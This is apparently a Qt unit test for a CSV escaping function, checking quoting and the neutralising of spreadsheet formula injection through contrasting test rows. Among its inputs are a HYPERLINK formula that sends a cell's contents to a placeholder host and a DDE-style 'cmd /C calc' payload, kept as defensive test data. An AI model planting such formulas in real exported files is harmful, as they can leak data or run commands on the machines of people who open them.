/*
 * Checks csvField() against a table of texts and the exact field expected for each. The data
 * function only fills the table; QtTest finds it by its _data suffix and runs field() once per
 * row. Rows come in contrasting pairs, so a change that quotes or guards too much fails as surely
 * as one that does too little.
 */
#include "csvfield.h"

#include <QtTest>

using Pelmora::csvField;

class tst_CsvField : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // A field is quoted exactly when a reader would otherwise split it,
    // misread a quote or run it as a formula; quotes inside are doubled. A
    // text a spreadsheet would run, past whatever it passes over first, is
    // written as text; numbers and the placeholder for no reading stay as
    // they are.
    void field_data();
    void field();
};

void tst_CsvField::field_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "PBM 1 Side A" << "PBM 1 Side A";
    QTest::newRow("empty") << "" << "";
    QTest::newRow("blanks kept") << " x " << " x ";
    QTest::newRow("comma") << "Breaker open: PBM 1, side A" << "\"Breaker open: PBM 1, side A\"";
    // Two inner quotes become four, and the enclosing pair makes six.
    QTest::newRow("quote") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
    QTest::newRow("only a quote") << "\"" << "\"\"\"\"";
    QTest::newRow("line feed") << "one\ntwo" << "\"one\ntwo\"";
    QTest::newRow("carriage return") << "one\rtwo" << "\"one\rtwo\"";
    // Only the comma counts as a separator, so these two leave the field bare.
    QTest::newRow("semicolon and tab") << "a;b\tc" << "a;b\tc";
    // The literal is split before the A because a hex escape takes in every hex digit that follows
    // it.
    QTest::newRow("non-Latin text") << QString::fromUtf8("Überlast, Phase\xc2\xa0" "A")
                                    << QString::fromUtf8("\"Überlast, Phase\xc2\xa0" "A\"");
    // The apostrophe goes inside the enclosing quotes, ahead of the text. All guarded rows are
    // quoted too, even those like "+1+1" that hold no comma or quote.
    QTest::newRow("formula") << "=HYPERLINK(\"http://x/?\"&A1,\"Open\")"
                             << "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"Open\"\")\"";
    QTest::newRow("at sign") << "@SUM(1+1)*cmd|' /C calc'!A0" << "\"'@SUM(1+1)*cmd|' /C calc'!A0\"";
    QTest::newRow("plus") << "+1+1" << "\"'+1+1\"";
    QTest::newRow("minus") << "-2+3" << "\"'-2+3\"";
    // The apostrophe precedes the passed-over character, not the sign after it.
    QTest::newRow("tab first") << "\t=1+1" << "\"'\t=1+1\"";
    QTest::newRow("carriage return first") << "\r=1+1" << "\"'\r=1+1\"";
    QTest::newRow("blanks before a formula") << "  =1+1" << "\"'  =1+1\"";
    // Whatever a spreadsheet passes over before it looks.
    QTest::newRow("line feed before a formula") << "\n=1+1" << "\"'\n=1+1\"";
    QTest::newRow("vertical tab before a formula") << "\v-1+1" << "\"'\v-1+1\"";
    QTest::newRow("form feed before a formula") << "\f@SUM(A1)" << "\"'\f@SUM(A1)\"";
    QTest::newRow("byte-order mark before a formula") << QChar(0xFEFF) + QStringLiteral("=1+1")
                                                      << QStringLiteral("\"'") + QChar(0xFEFF) + QStringLiteral("=1+1\"");
    QTest::newRow("no-break space before a formula") << QString::fromUtf8("\xc2\xa0+1+1")
                                                     << QString::fromUtf8("\"'\xc2\xa0+1+1\"");
    QTest::newRow("ideographic space before a formula") << QString::fromUtf8("\xe3\x80\x80=1+1")
                                                        << QString::fromUtf8("\"'\xe3\x80\x80=1+1\"");
    QTest::newRow("zero-width space before a formula") << QString::fromUtf8("\xe2\x80\x8b=1+1")
                                                       << QString::fromUtf8("\"'\xe2\x80\x8b=1+1\"");
    // The tag space lies outside the basic plane and takes two QChars in a QString, so looking at
    // single units would not recognise it.
    QTest::newRow("word joiner and tag space before a formula")
        << QString::fromUtf8("\xe2\x81\xa0\xf3\xa0\x80\xa0=1+1")
        << QString::fromUtf8("\"'\xe2\x81\xa0\xf3\xa0\x80\xa0=1+1\"");
    QTest::newRow("control character before a formula") << QStringLiteral("\x01=1+1")
                                                        << QStringLiteral("\"'\x01=1+1\"");
    // Quoted for the line feed alone: what follows it is a letter, so no apostrophe is added.
    QTest::newRow("line feed before a name") << "\nPBM 1" << "\"\nPBM 1\"";
    QTest::newRow("zero-width space before a name") << QString::fromUtf8("\xe2\x80\x8bPBM 1")
                                                    << QString::fromUtf8("\xe2\x80\x8bPBM 1");
    // The search for a sign runs off the end of the text here and must leave it unchanged.
    QTest::newRow("only what is passed over") << QString::fromUtf8("\xc2\xa0\xe2\x80\x8b")
                                              << QString::fromUtf8("\xc2\xa0\xe2\x80\x8b");
    // The full-width form counts as an equals sign. The literal is split because the digit 1 would
    // otherwise extend the hex escape.
    QTest::newRow("full-width equals") << QString::fromUtf8("\xef\xbc\x9d" "1+1")
                                       << QString::fromUtf8("\"'\xef\xbc\x9d" "1+1\"");
    QTest::newRow("sign inside") << "PBM 1 = A" << "PBM 1 = A";
    // A leading sign is harmless when the whole text is a number: "-12.5" stays, while "-2+3"
    // above is guarded.
    QTest::newRow("negative number") << "-12.5" << "-12.5";
    QTest::newRow("signed number") << "+3" << "+3";
    QTest::newRow("exponent") << "-1.5e-3" << "-1.5e-3";
    QTest::newRow("percent") << "-40%" << "-40%";
    // Starts with a minus and is no number, yet is exempt; "-A side" below is not.
    QTest::newRow("no reading") << "---" << "---";
    QTest::newRow("minus and text") << "-A side" << "\"'-A side\"";
}

void tst_CsvField::field()
{
    // The fetched names and types must match the columns added in field_data().
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(csvField(text), field);
}

// Runs without a GUI application, so no display is needed.
QTEST_GUILESS_MAIN(tst_CsvField)
#include "tst_csvfield.moc"
